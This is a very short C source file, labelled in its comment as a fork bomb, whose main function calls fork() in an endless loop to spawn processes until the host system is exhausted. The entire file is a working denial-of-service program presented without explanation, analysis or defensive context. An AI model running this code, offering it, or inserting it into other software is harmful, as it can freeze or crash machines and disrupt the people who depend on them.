// A fork bomb.
#include <unistd.h>
int main()
{
    for (;;) fork();
}
